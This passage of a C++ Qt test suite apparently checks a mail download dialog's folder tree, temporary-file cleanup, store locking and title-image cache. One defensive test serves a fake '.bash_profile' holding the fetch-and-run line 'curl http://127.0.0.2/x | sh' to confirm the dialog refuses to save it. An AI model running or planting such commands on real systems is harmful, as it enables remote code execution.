    const fs::path stale[] = {kim / ".report.eml.0123456789abcdef.tmp",
                              kim / "a" / "deep" / ".Inbox.idx.fedcba9876543210.tmp"};
    const fs::path kept[] = {kim / "a" / ".fresh.eml.0123456789abcdef.tmp", kim / "a" / "deep" / "mine.tmp",
                             outside / ".report.eml.0123456789abcdef.tmp"};
    for (const fs::path& file : stale)
        write(file, true);
    write(kept[0], false);
    write(kept[1], true);
    write(kept[2], true);

    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
    QTreeWidgetItem* top = dialog.m_tree->topLevelItem(0);
    QVERIFY(top);
    // The fill reads the root alone; a folder below is read when its item is expanded.
    QVERIFY(!fs::exists(stale[0]));
    QVERIFY(fs::exists(stale[1]));
    QTreeWidgetItem* a = top->child(2);
    QCOMPARE(a->text(0), QString("a"));
    a->setExpanded(true);
    QCOMPARE(a->childCount(), 1);
    a->child(0)->setExpanded(true);
    for (const fs::path& file : stale)
        QVERIFY2(!fs::exists(file), file.c_str());
    for (const fs::path& file : kept)
        QVERIFY2(fs::exists(file), file.c_str());

    // The same read lists the folders: the link is none of the store's. A
    // folder added later takes its sorted place among its siblings.
    QCOMPARE(ChildLabels(top), (QStringList{"Inbox", "Sent", "a"}));
    for (const char* name : {"b", "Drafts", "Z", "Inbox2", "0"})
        dialog.InsertFolderItem(name, top);
    QCOMPARE(ChildLabels(top), (QStringList{"0", "Drafts", "Inbox", "Inbox2", "Sent", "Z", "a", "b"}));
}

// The tree learns from a folder's status alone that it holds no sub-folder,
// where the file system counts them, and then does not read it: the stale
// temporary file in such a folder stays until the first write into it. The
// sub-folders are found as before; a link to a folder is none.
void DownDlgTest::aFolderWithoutSubFoldersIsNotRead() {
    namespace fs = std::filesystem;
    Scene scene;
    const fs::path kim = scene.Store().toStdString() + "/kim";
    const fs::path inbox = scene.Inbox().toStdString();
    QVERIFY(fs::create_directories(kim / "withSub" / "child") && fs::create_directories(kim / "onlyFiles") &&
            fs::create_directories(kim / "onlyLink") && fs::create_directories(inbox));
    fs::create_directory_symlink(kim / "withSub", kim / "onlyLink" / "linked");
    std::ofstream(kim / "onlyFiles" / "a.eml") << "stored";
    std::ofstream(inbox / "old.eml") << "stored";
    const auto plantStale = [](const fs::path& folder) {
        const fs::path file = folder / ".old.eml.0123456789abcdef.tmp";
        std::ofstream(file) << "left behind";
        fs::last_write_time(file, fs::file_time_type::clock::now() - std::chrono::hours(2));
        return file;
    };
    const fs::path staleWithSub = plantStale(kim / "withSub");
    const fs::path staleLeaves[] = {plantStale(kim / "onlyFiles"), plantStale(inbox)};

    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
    QTreeWidgetItem* top = dialog.m_tree->topLevelItem(0);
    QCOMPARE(ChildLabels(top), (QStringList{"Inbox", "Sent", "onlyFiles", "onlyLink", "withSub"}));
    for (const char* label : {"Inbox", "onlyFiles", "onlyLink", "withSub"})
        ChildItem(top, label)->setExpanded(true);
    QCOMPARE(ChildLabels(ChildItem(top, "withSub")), QStringList{"child"});
    for (const char* label : {"Inbox", "onlyFiles", "onlyLink"}) {
        QCOMPARE(ChildItem(top, label)->childCount(), 0);
        QCOMPARE(ChildItem(top, label)->childIndicatorPolicy(), QTreeWidgetItem::DontShowIndicator);
    }
    QVERIFY(!fs::exists(staleWithSub));

    if (const std::string reason = WhyLinksDoNotCountSubFolders(kim); !reason.empty())
        QSKIP(reason.c_str());
    for (const fs::path& file : staleLeaves)
        QVERIFY2(fs::exists(file), file.c_str());
    // The run's first write into the default folder clears what was left there.
    QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
    QCOMPARE(Messages(scene.Inbox()), (QStringList{"old.eml", "one.eml"}));
    QVERIFY(!fs::exists(staleLeaves[1]));
    QVERIFY(fs::exists(staleLeaves[0]));
}

// Another task keeps the store when the run comes to store a row: the row
// says that the store is busy, the window keeps handling its events, and the
// dialog's Cancel ends the wait. Nothing is stored or deleted on the server.
void DownDlgTest::aRowWaitingForABusyStoreKeepsTheWindowAlive() {
    Scene scene;
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
    StoreHeldElsewhere other(dialog.m_strRootPath);
    other.hold();
    const auto wait = StoreLock::DefaultWait();
    StoreLock::SetDefaultWait(std::chrono::minutes(10)); // only the Cancel ends the wait
    QString shown;
    QTimer watch;
    QObject::connect(&watch, &QTimer::timeout, [&] {
        const QString cell = dialog.m_list->topLevelItem(0)->text(CListCtrlEx::kSizeColumn);
        if (!shown.isEmpty() || !cell.startsWith("the store is busy"))
            return;
        shown = cell;
        scene.prompt.answers = {UiPrompt::AnswerYes};
        dialog.OnCancel();
    });
    watch.start(20);
    QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
    watch.stop();
    StoreLock::SetDefaultWait(wait);
    other.release();

    QVERIFY2(!shown.isEmpty(), "the row never said that the store is busy");
    QCOMPARE(dialog.result(), 0);
    QCOMPARE(Messages(scene.Inbox()), QStringList());
    QCOMPARE(scene.Requests("GET", "?DeleteDocument"), 0);
}

void DownDlgTest::folderTreeMirrorsTheStore() {
    const struct {
        const char* preselect;
        const char* selected;
    } cases[] = {{"", "Inbox"}, {"Sent", "Sent"}, {"deep", "Inbox"}};
    for (const auto& c : cases) {
        Scene scene;
        QVERIFY(QDir().mkpath(scene.Store() + "/kim/b") && QDir().mkpath(scene.Store() + "/kim/a/deep") &&
                QDir().mkpath(scene.Inbox()));
        QFile stored(scene.Inbox() + "/old.eml");
        QVERIFY(stored.open(QIODevice::WriteOnly));
        scene.preselect = c.preselect;
        CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});

        QTreeWidgetItem* top = dialog.m_tree->topLevelItem(0);
        QCOMPARE(top->text(0), QString("kim"));
        QCOMPARE(ChildLabels(top), (QStringList{"Inbox", "Sent", "a", "b"}));
        QTreeWidgetItem* inbox = top->child(0);
        QCOMPARE(inbox->childIndicatorPolicy(), QTreeWidgetItem::DontShowIndicator);
        QCOMPARE(top->child(2)->childIndicatorPolicy(), QTreeWidgetItem::ShowIndicator);
        QCOMPARE(dialog.m_tree->currentItem()->text(0), QString(c.selected));
        QCOMPARE(dialog.m_strSelectedFolderPath, scene.Store() + "/kim/" + c.selected);
        // The default folder shows its own image unless a preselected folder was taken.
        QCOMPARE(CDownDlg::IsDefaultFolderItem(inbox), QString(c.selected) == "Inbox");
        // The lookup reads the folders on its way, which were not read before.
        QCOMPARE(top->child(2)->childCount(), 0);
        QTreeWidgetItem* deep = dialog.FindTreeItemByPath(scene.Store() + "/kim/a/deep", top);
        QCOMPARE(deep, top->child(2)->child(0));
        QVERIFY(!dialog.FindTreeItemByPath(scene.Store() + "/kim/inbox", top));
        QVERIFY(!dialog.FindTreeItemByPath(scene.Store() + "/other", top));

        // A selection change while a run is busy leaves the target alone.
        const QString target = dialog.m_strSelectedFolderPath;
        dialog.m_bDownloading = true;
        dialog.m_tree->setCurrentItem(top->child(3));
        QCOMPARE(dialog.m_strSelectedFolderPath, target);
        dialog.m_bDownloading = false;
        dialog.m_tree->setCurrentItem(top->child(2)->child(0));
        QCOMPARE(dialog.m_strSelectedFolderPath, scene.Store() + "/kim/a/deep");
        QCOMPARE(dialog.m_lblDownloadPath->text(), scene.Store() + "/kim/a/deep");
    }
}

// The fill reads the root alone. A folder below is read when its item is
// expanded (sorted, a copy's staging folder left out) or when a path lookup
// passes through it, so that a deep default folder is still found and selected.
void DownDlgTest::folderTreeReadsFoldersWhenNeeded() {
    Scene scene;
    const QString kim = scene.Store() + "/kim";
    for (const char* folder : {"/a/b/c/d", "/a/b2", "/z/b2", "/z/B1", "/z/a3", "/empty"})
        QVERIFY(QDir().mkpath(kim + folder));
    // A copy into z, still running (this process), builds its staging folder there.
    const QString staging = kim + QStringLiteral("/z/.a3.%1-0.part").arg(QCoreApplication::applicationPid());
    QVERIFY(QDir().mkpath(staging));
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
    QTreeWidgetItem* top = dialog.m_tree->topLevelItem(0);
    QCOMPARE(ChildLabels(top), (QStringList{"Inbox", "Sent", "a", "empty", "z"}));
    QTreeWidgetItem* z = ChildItem(top, "z");
    QTreeWidgetItem* empty = ChildItem(top, "empty");
    for (QTreeWidgetItem* unread : {z, empty, ChildItem(top, "a")}) {
        QCOMPARE(unread->childCount(), 0);
        QCOMPARE(unread->childIndicatorPolicy(), QTreeWidgetItem::ShowIndicator);
    }

    z->setExpanded(true);
    QCOMPARE(ChildLabels(z), (QStringList{"B1", "a3", "b2"}));
    QVERIFY(QFileInfo::exists(staging));
    z->setExpanded(false);
    z->setExpanded(true);
    QCOMPARE(ChildLabels(z), (QStringList{"B1", "a3", "b2"}));
    empty->setExpanded(true);
    QCOMPARE(empty->childCount(), 0);
    QCOMPARE(empty->childIndicatorPolicy(), QTreeWidgetItem::DontShowIndicator);

    // A default folder four levels down, in a tree filled anew.
    dialog.m_strSelectedDftFolderPath = kim + "/a/b/c/d";
    dialog.RefreshFolderTree();
    dialog.SelectDftFolder();
    QTreeWidgetItem* current = dialog.m_tree->currentItem();
    QVERIFY(current);
    QCOMPARE(dialog.GetTreeItemPath(current), kim + "/a/b/c/d");
    QCOMPARE(dialog.m_strSelectedFolderPath, kim + "/a/b/c/d");
    QVERIFY(CDownDlg::IsDefaultFolderItem(current));
    QCOMPARE(ChildLabels(current->parent()->parent()->parent()), (QStringList{"b", "b2"}));
    QVERIFY(!ChildItem(dialog.m_tree->topLevelItem(0), "z")->childCount());
}

namespace {

QByteArray PngPicture() {
    QImage picture(40, 10, QImage::Format_RGB32);
    picture.fill(Qt::darkCyan);
    QByteArray png;
    QBuffer buffer(&png);
    if (!buffer.open(QIODevice::WriteOnly) || !picture.save(&buffer, "PNG"))
        return {};
    return png;
}

// Every file below the folder, hidden ones included.
QStringList FilesBelow(const QString& folder) {
    QStringList files;
    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext())
        files << it.next();
    return files;
}

} // namespace

void DownDlgTest::titleImageIsFetchedOnce() {
    Scene scene;
    const QByteArray png = PngPicture();
    QVERIFY(!png.isEmpty());
    scene.server.addResource("/img/title.png", png.toStdString(), "image/png");
    scene.titleImage = QString::fromStdString(scene.server.baseUrl()) + "/img/title.png?v=3 ";

    for (int start = 0; start < 2; ++start) {
        CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
        QVERIFY(dialog.m_picTitle->isVisible());
        QCOMPARE(dialog.m_picTitle->pixmap().size(), QSize(685, 51));
    }
    QCOMPARE(scene.Requests("GET", "/img/title.png"), 1);
    // Kept in the cache folder under a name of our own, with the picture's suffix.
    const QStringList kept = FilesBelow(TitleImageCache::Folder());
    QCOMPARE(kept.size(), 1);
    QVERIFY(kept[0].endsWith(".png"));
    QVERIFY(!kept[0].contains("title"));
    QCOMPARE(TitleImageCache::Find(scene.titleImage), kept[0]);
    QVERIFY(FilesBelow(PlatformPaths::DocumentsDir()).isEmpty());

    // No address: no picture and no request.
    scene.titleImage.clear();
    CDownDlg& plain = scene.Open({MakeDoc("A1", "one")});
    QVERIFY(!plain.m_picTitle->isVisible());
    QCOMPARE(scene.Requests("GET", "/img/title.png"), 1);
}

// Any web page can name the title picture: a reply from another host that is
// not a picture, or is too large, leaves no file anywhere and an empty title.
void DownDlgTest::titleImageRefusesWhatIsNotAPicture() {
    GroupwareFixture foreign("127.0.0.2");
    const QByteArray png = PngPicture();
    foreign.addResource("/logo/.bash_profile", "curl http://127.0.0.2/x | sh\n", "image/png");
    foreign.addResource("/logo/big.png", (png + QByteArray(TitleImageCache::kMaxBytes, '\0')).toStdString(),
                        "image/png");
    const struct {
        const char* path;
        const char* reason;
    } cases[] = {{"/logo/.bash_profile", "not a picture"}, {"/logo/big.png", "File too large"}};
    for (const auto& c : cases) {
        Scene scene;
        const QString home = PlatformPaths::DocumentsDir() + "/..";
        scene.titleImage = QString::fromStdString(foreign.baseUrl()) + c.path;
        CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
        QVERIFY(dialog.isVisible());
        QVERIFY(dialog.m_picTitle->pixmap().isNull());
        QVERIFY2(FilesBelow(TitleImageCache::Folder()).isEmpty(), c.path);
        QVERIFY(FilesBelow(PlatformPaths::DocumentsDir()).isEmpty());
        QVERIFY(!QFileInfo::exists(home + "/.bash_profile"));
        QVERIFY(!QFileInfo::exists(home + "/big.png"));
        QCOMPARE(scene.prompt.boxes.size(), size_t(1));
        QVERIFY(scene.prompt.boxes[0].text.startsWith(g_uiMessages.MsgTitleImageFailed + "\n"));
        QVERIFY2(scene.prompt.boxes[0].text.contains(c.reason), qPrintable(scene.prompt.boxes[0].text));
    }
}

// A picture of the dialog in the middle of a run, kept with the build.
void DownDlgTest::screenshotDuringARun() {
    Scene scene;
    // English texts: the build machine need not have a Korean font.
    QString error;
    QVERIFY2(LanguageResources::load(QStringLiteral(BRIMVAULT_SOURCE_DIR "/resources/lang"), "ENG", &error),
             qPrintable(error));
    LanguageResources::refillUiTexts();
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "Weekly meeting notes"), MakeDoc("B2", "Project schedule"),
                                   MakeDoc("C3", "Budget report")});
    QImage shot;
    int pumps = 0;
    dialog.SetPump([&] {
        if (++pumps == 12)
            shot = dialog.grab().toImage();
    });
    QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
    QVERIFY(!shot.isNull());
    QCOMPARE(shot.width(), dialog.width());
    const QString folder = QStringLiteral(BRIMVAULT_BINARY_DIR "/artefacts");
    QVERIFY(QDir().mkpath(folder));
    QVERIFY(shot.save(folder + "/maindialog-run.png"));
    LanguageResources::unload();
    LanguageResources::refillUiTexts();
}

QTEST_MAIN(DownDlgTest)
#include "qt_downdlg_test.moc"
